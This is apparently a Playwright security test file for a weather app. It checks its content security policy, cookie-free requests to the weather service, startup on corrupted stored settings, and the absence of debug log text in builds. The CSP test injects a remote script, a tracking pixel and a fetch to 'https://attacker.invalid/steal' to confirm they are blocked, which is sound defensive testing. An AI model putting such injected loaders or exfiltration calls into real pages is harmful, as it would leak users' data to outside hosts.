/*
 * Checks what the app's page may load and send, that it starts on unreadable settings, and which
 * log texts its built scripts contain. The grouped tests drive a browser page through `openApp`
 * and may run in parallel; the last one opens no page and reads script files from disk, so a build
 * must exist first. Cookies, request listeners and init scripts are set up before `openApp`,
 * because they have to be in place for the first load.
 */
import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { expect, STATION, test } from './fixtures';

test.describe('security', () => {
  test.describe.configure({ mode: 'parallel' });

  test('the content security policy reports scripts, connections and pictures from elsewhere', async ({
    page,
    openApp,
  }) => {
    await openApp();
    await expect(page.locator('.tab-bar')).toBeVisible();
    const violated = await page.evaluate(async () => {
      const seen: string[] = [];
      // Violation events are not replayed, so the listener goes on before the first element is
      // added.
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
      const script = document.createElement('script');
      script.src = 'https://attacker.invalid/x.js';
      document.head.append(script);
      const inline = document.createElement('script');
      // An inline script runs as soon as it is appended if the policy lets it, so the flag read at
      // the end settles the matter.
      inline.textContent = 'window.__inlineRan = true';
      document.head.append(inline);
      const img = document.createElement('img');
      img.src = 'https://attacker.invalid/pixel.png';
      document.body.append(img);
      await fetch('https://attacker.invalid/steal').catch(() => undefined);
      // Until each of the three has been reported.
      await new Promise<void>((resolve) => {
        const check = () => {
          if (['script-src-elem', 'img-src', 'connect-src'].every((d) => seen.includes(d))) resolve();
        };
        document.addEventListener('securitypolicyviolation', check);
        // All the events may have come already, and then no later one would call `check`.
        check();
      });
      return { seen, inlineRan: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true };
    });
    expect(violated.inlineRan).toBe(false);
    // Sets ignore order and repeats, yet an unexpected extra directive still fails.
    expect(new Set(violated.seen)).toEqual(new Set(['script-src-elem', 'img-src', 'connect-src']));
  });

  test('requests to the weather service carry no cookies or credentials', async ({ page, context, openApp }) => {
    await context.addCookies([{ name: 'session', value: 'secret', url: STATION }]);
    const headers: Record<string, string>[] = [];
    page.on('request', (request) => {
      if (request.url().startsWith(STATION)) headers.push(request.headers());
    });
    await openApp();
    // Without a captured request the loop below would pass having checked nothing.
    await expect.poll(() => headers.length).toBeGreaterThan(0);
    for (const h of headers) {
      expect(h['cookie']).toBeUndefined();
      expect(h['authorization']).toBeUndefined();
    }
  });

  test('garbage in every stored setting still starts the app, with defaults where the readers fall back', async ({
    page,
    openApp,
  }) => {
    await page.addInitScript(() => {
      // Init scripts run on each load; the marker limits seeding to the first one in this tab.
      if (sessionStorage.getItem('garbage-seeded')) return;
      sessionStorage.setItem('garbage-seeded', '1');
      const garbage: Record<string, string> = {
        tempMetric: '42',
        windMetric: 'null',
        windFormat: '{"a":1}',
        forecastPreference: '"zz"',
        theme: '"yes"',
        language: 'not json',
        forecastDetails: '[]',
        snowSettings: '0',
        sunsetTime: '"soon"',
      };
      for (const [key, value] of Object.entries(garbage)) localStorage.setItem(`CapacitorStorage.${key}`, value);
    });
    await openApp();
    await expect(page.locator('.tab-bar__tab--selected .tab-bar__label')).toHaveText('Now');
    expect(await page.evaluate(() => document.documentElement.dataset['theme'])).toBe('light');
  });
});

test('a production build carries no debug log lines', () => {
  const dir = join(process.env['E2E_DIST'] ?? 'dist', 'assets');
  const scripts = readdirSync(dir).filter((f) => f.endsWith('.js'));
  // An empty folder would otherwise pass.
  expect(scripts.length).toBeGreaterThan(0);
  for (const file of scripts) {
    const source = readFileSync(join(dir, file), 'utf8');
    for (const line of ['new localistion', 'printing snapshot', 'connectivity none', 'Language has been changed to']) {
      expect(source, `${file} contains "${line}"`).not.toContain(line);
    }
  }
});
